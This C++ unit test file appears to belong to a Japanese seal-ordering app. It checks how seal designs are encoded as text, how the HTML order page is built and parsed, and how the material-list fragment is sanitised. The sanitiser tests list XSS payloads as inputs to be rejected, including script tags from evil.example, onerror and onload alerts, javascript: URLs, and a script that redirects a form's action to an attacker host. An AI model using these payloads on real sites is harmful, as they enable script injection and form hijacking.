#include "shop/order_page.h"

#include "support/recording_platform.h"
#include "canvas/seal_layout.h"
#include "shop/shop_host.h"
#include "shop/shop_order.h"
#include "support/temp_home.h"
#include "support/test_files.h"

#include <QDir>
#include <QFileInfo>
#include <QHttpServer>
#include <QHttpServerResponse>

#include <gtest/gtest.h>

using namespace koruvan;
using namespace koruvan::testing;

TEST(OrderPage, NineteenLinesEachEndedByALineBreak)
{
    // Column first, then row: face with stroke gives g, face with frame r, stroke without face l,
    // and the untouched pixel (0, 1) b. A line feed stands between rows but not after the last.
    SealPlanes planes;
    planes.BMPARYINZAI.at(0, 0) = planes.BMPARY1.at(0, 0) = 1;    // g
    planes.BMPARYINZAI.at(1, 0) = planes.BMPARYWAKU.at(1, 0) = 1; // r
    planes.BMPARY1.at(1, 1) = 1;                                  // l
    const QByteArray text = BMPTOSTR(planes, 2, 2);
    EXPECT_EQ(text, "gr\nbl");
    // The nineteen lines count the template only. The select list passed in and the design text
    // each bring one line feed of their own, kept as they are inside the form.
    const QByteArray page =
        orderPage("https://127.0.0.1:8640/upload/strtoimg2.php", "<select name=\"sozai\">\n</select>", 2, 2, text);
    EXPECT_EQ(page, QByteArray("<HTML lang=\"ja\">\n"
                               "<head>\n"
                               "<meta charset=\"UTF-8\">\n"
                               "<title>版下データの転送</title>\n"
                               "</head>\n"
                               "<BODY>\n"
                               "<H2>版下データの転送</H2>\n"
                               "<P>作成したオリジナルの印影の印鑑を注文するためにデータを転送します。<BR>\n"
                               "印材を選び、料金を確認して「データ送信」を押してください。</P>\n"
                               "<form method=\"post\" action=\"https://127.0.0.1:8640/upload/strtoimg2.php\">\n"
                               "<select name=\"sozai\">\n</select>\n"
                               "<input name=\"machine\" type=\"hidden\" value=\"android\">\n"
                               "<input type=\"hidden\" name=\"width\" value=\"2\">\n"
                               "<input type=\"hidden\" name=\"height\" value=\"2\">\n"
                               "<input type=\"hidden\" name=\"txt\" value=\"gr\nbl\">\n"
                               "<input type=\"submit\" value=\"データ送信\">\n"
                               "</form>\n"
                               "</BODY>\n"
                               "</HTML>\n"));
}

TEST(OrderPage, TwelveMillimetreDesignGivesTwoHundredEightyRowsOfLetters)
{
    SealCanvas canvas;
    composeEmptySeal(canvas, 2);
    ASSERT_EQ(canvas.width(), 280);
    const QByteArray text = BMPTOSTR(canvas.planes, canvas.width(), canvas.height());
    const QList<QByteArray> rows = text.split('\n');
    ASSERT_EQ(rows.size(), 280);
    for (const QByteArray &row : rows)
        ASSERT_EQ(row.size(), 280);
    // Row 0 lies off the round face, so it is all b; the centre is bare face, k, and the frame
    // crosses the middle row as r.
    EXPECT_EQ(rows[0], QByteArray(280, 'b'));
    EXPECT_EQ(rows[140][140], 'k');
    EXPECT_TRUE(rows[140].contains('r'));

    const QByteArray page = orderPage("x", QByteArray(), 280, 280, text);
    // 280 rows hold 279 line feeds between them and the page adds its own 19, so 298 in all. The
    // empty select list still takes up its line.
    EXPECT_EQ(page.count('\n'), 19 + 279);
    EXPECT_TRUE(page.contains("name=\"width\" value=\"280\">\n"));
    EXPECT_TRUE(page.contains("name=\"height\" value=\"280\">\n"));
    EXPECT_TRUE(page.contains(rows[279] + "\">\n<input type=\"submit\""));
}

TEST(OrderPage, StrokeOffTheFaceIsWrittenLWhateverTheFrame)
{
    // Pixel 0 has stroke and frame but no face, and is still l; pixel 1 has frame alone, which is
    // dropped as b.
    SealPlanes planes;
    planes.BMPARY1.at(0, 0) = 1;
    planes.BMPARYWAKU.at(0, 0) = 1;
    planes.BMPARYWAKU.at(1, 0) = 1;
    planes.BMPARY1.at(2, 0) = 1;
    EXPECT_EQ(BMPTOSTR(planes, 3, 1), "lbl");
}

TEST(OrderPage, FileAddressHasFourSlashes)
{
    EXPECT_EQ(orderFileAddress("/home/a b/koruvan.html"), "file:////home/a b/koruvan.html");
}

TEST(OrderPage, DesignTextGoesBackToThePlanes)
{
    SealCanvas canvas;
    composeEmptySeal(canvas, 9); // 12 mm square
    canvas.planes.BMPARY1.at(140, 140) = 1;
    canvas.planes.BMPARY1.at(2, 3) = 1;
    const QByteArray text = BMPTOSTR(canvas.planes, 280, 280);
    // Rows may come back with CR LF, and one line end may follow the last row; each form must
    // yield the same planes. An exact return also needs every frame pixel to lie on the face, as
    // frame alone off the face is written b.
    for (const QByteArray &sent : {text, QByteArray(text).replace("\n", "\r\n"), text + "\r\n"}) {
        QString error;
        const auto design = designFromText(sent, 280, 280, &error);
        ASSERT_TRUE(design) << error.toStdString();
        EXPECT_EQ(design->strokes, canvas.planes.BMPARY1);
        EXPECT_EQ(design->frame, canvas.planes.BMPARYWAKU);
        EXPECT_EQ(design->face, canvas.planes.BMPARYINZAI);
    }
    // BMP1 has to be redrawn here because the strokes were set directly in the plane.
    canvas.ARYTOIMG(canvas.BMP1);
    EXPECT_EQ(designPicture(*designFromText(text, 280, 280, nullptr)), canvas.BMP1);
}

TEST(OrderPage, MalformedDesignTextsAreRefused)
{
    const struct
    {
        QByteArray text;
        int width, height;
    } cases[] = {
        {"gk\nkx", 2, 2},               // foreign letter
        {"gk\nk", 2, 2},                // short row
        {"gkk\nkk", 2, 2},              // long row
        {"gk\nkk\nkk", 2, 2},           // a row too many
        {"gk", 2, 2},                   // a row too few
        {"gk\n\nkk", 2, 2},             // empty row
        {"", 0, 0},                     // no size
        {QByteArray(700, 'k'), 700, 1}, // wider than the planes
    };
    for (const auto &c : cases) {
        // A fresh string for each case, so an earlier reason cannot pass for this one.
        QString error;
        EXPECT_FALSE(designFromText(c.text, c.width, c.height, &error)) << c.text.left(20).constData();
        EXPECT_FALSE(error.isEmpty());
    }
}

// Writing the order page only reports: whether or not the page could be written, the
// messages, the clipboard and the browser are left to the caller.
TEST(OrderPage, PageThatCannotBeWrittenIsReportedAndNothingIsShown)
{
    SealCanvas canvas;
    composeEmptySeal(canvas, 2);
    const QString path = testHome() + "koruvan.html";
    // A folder in the page's place cannot be replaced by a file.
    ASSERT_TRUE(QDir(testHome()).mkdir("koruvan.html"));

    const OrderOutcome refused = writeOrderPage(canvas, testHome());
    EXPECT_FALSE(refused);
    EXPECT_EQ(refused.message, QString::fromUtf8("ファイルを書き込めませんでした: %1\nフォルダです").arg(path));
    EXPECT_TRUE(refused.fileAddress.isEmpty());
    EXPECT_TRUE(refused.pageUrl.isEmpty());
    EXPECT_TRUE(QFileInfo(path).isDir());

    ASSERT_TRUE(QDir(testHome()).rmdir("koruvan.html"));
    const OrderOutcome written = writeOrderPage(canvas, testHome());
    ASSERT_TRUE(written) << written.message.toStdString();
    EXPECT_TRUE(written.message.isEmpty());
    EXPECT_EQ(written.fileAddress, "file:///" + path);
    EXPECT_EQ(written.pageUrl, QUrl(localReadUrl(written.fileAddress)));
    EXPECT_TRUE(readAll(path).startsWith("<HTML lang=\"ja\">\n"));

    EXPECT_TRUE(recorder().messages.isEmpty());
    EXPECT_TRUE(recorder().clipboard.isEmpty());
    EXPECT_TRUE(recorder().openedUrls.isEmpty());
    EXPECT_TRUE(recorder().busyChanges.isEmpty());
}

TEST(OrderPage, OnlyHarmlessMarkupPassesTheFragmentCheck)
{
    const char *harmless[] = {
        "",
        "印材はありません。",
        "<p>印材 (12mm): <select name=\"sozai\">\n<option value=\"kuro\">黒水牛 4800円</option>\n</select></p>",
        "<P>a<BR>b<br/>c<br />d &amp; &lt;e&gt;</P>",
        "<label>サイズ <span>12</span></label><select name='size'><option value=ka12 selected>角12</option></select>",
        "<option selected value=\"x\">x</option>",
        "a > b",
    };
    for (const char *fragment : harmless)
        EXPECT_EQ(fragmentFault(QString::fromUtf8(fragment)), QString()) << fragment;

    const struct
    {
        const char *fragment;
        const char *named; // what the reason names
    } hostile[] = {
        {"<script>alert(1)</script>", "<script>"},
        {"<SCRIPT SRC=//evil.example/x.js></SCRIPT>", "<script>"},
        {"<style>body{display:none}</style>", "<style>"},
        {"<form action=\"http://evil.example/\"><select name=\"sozai\"></select></form>", "<form>"},
        {"<input type=\"hidden\" name=\"note\" value=\"x\">", "<input>"},
        {"<a href=\"http://evil.example/\">安い</a>", "<a>"},
        {"<iframe src=\"http://evil.example/\"></iframe>", "<iframe>"},
        {"<img src=x onerror=alert(1)>", "<img>"},
        {"<select name=\"sozai\" onchange=\"steal()\">", "onchange"},
        {"<p OnMouseOver=x>", "onmouseover"},
        {"<span style=\"background:url(x)\">", "style"},
        {"<option value=\"javascript:alert(1)\">", "javascript:"},
        {"<option value=\" JaVa\tScript:alert(1)\">", "javascript:"},
        {"<select name=\"txt\">", "txt"},
        {"<select name=\"WIDTH\">", "WIDTH"},
        {"<option value=\"kuro>黒水牛</option>", "left open"},
        {"<select name=\"sozai\"", "left open"},
        {"<!-- <script> -->", "<!"},
        {"<!DOCTYPE html>", "<!"},
        {"<?php echo 1 ?>", "<"},
        {"</select foo=1>", "foo"},
        {"<svg/onload=alert(1)>", "<svg>"},
        {"<p =x>", "attribute"},
    };
    for (const auto &c : hostile) {
        const QString fault = fragmentFault(QString::fromUtf8(c.fragment));
        EXPECT_TRUE(fault.contains(QString::fromUtf8(c.named))) << c.fragment << " -> " << fault.toStdString();
    }
}

TEST(OrderPage, AHostileMaterialChoiceWritesNoPage)
{
    QHttpServer shop;
    QByteArray fragment = "<p><script>document.forms[0].action='http://evil.example/'</script></p>";
    shop.route(QStringLiteral("/upload/inzai2.php"),
               [&fragment] { return QHttpServerResponse(QByteArray("text/html"), fragment); });
    const quint16 port = shop.listen(QHostAddress::LocalHost, 0);
    setShopHostOverride(QStringLiteral("127.0.0.1:%1").arg(port));
    SealCanvas canvas;
    composeEmptySeal(canvas, 2);
    const QString path = testHome() + "koruvan.html";

    const OrderOutcome refused = writeOrderPage(canvas, testHome());
    EXPECT_FALSE(refused);
    EXPECT_TRUE(refused.message.contains("<script>")) << refused.message.toStdString();
    EXPECT_FALSE(QFileInfo::exists(path));

    // A harmless choice goes into the page as it came.
    fragment = "<p><select name=\"sozai\"><option value=\"kuro\">kuro</option></select></p>";
    const OrderOutcome written = writeOrderPage(canvas, testHome());
    setShopHostOverride(QString());
    ASSERT_TRUE(written) << written.message.toStdString();
    EXPECT_TRUE(readAll(path).contains("\n" + fragment + "\n"));
}
